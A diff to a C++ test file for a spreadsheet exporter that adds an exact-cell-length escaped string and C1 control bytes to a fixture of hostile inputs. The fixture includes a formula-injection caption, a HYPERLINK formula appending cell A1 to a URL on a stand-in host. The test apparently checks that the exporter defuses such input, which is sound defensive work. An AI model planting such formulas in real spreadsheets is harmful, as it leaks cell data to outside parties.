@@ -16,6 +16,16 @@ namespace {
 using kvconv::testsupport::SourceEntry;
 using kvconv::testsupport::Version1Content;
 
+// A text of exactly the characters a cell holds, with escapes a workbook
+// writes longer: it fits, and is not cut.
+std::string exactlyACell() {
+    std::string text;
+    while (text.size() + 7 <= 32767)
+        text += "_x0041_";
+    text.resize(32767, 'z');
+    return text;
+}
+
 Version1Content hostileContent() {
     Version1Content content;
     content.captions = {"=HYPERLINK(\"http://example.invalid/?\"&A1;\"Klick\")",
@@ -37,9 +47,11 @@ Version1Content hostileContent() {
                                     "Zeile 1\r\nZeile 2",
                                     std::string("Null\0Byte\x01\x1F", 11),
                                     "M\xFCller & S\xF6hne <b> \x80",
+                                    "DEL\x7F C1\x81\x8D\x8F\x90\x9D \x9F",
                                     "_x0041_ und _x00e4_",
                                     "",
-                                    std::string(40000, 'a')};
+                                    std::string(40000, 'a'),
+                                    exactlyACell()};
     // 14 January 2004, noon; a day is 1.
     const double noon = 38000.5;
     double start = noon;
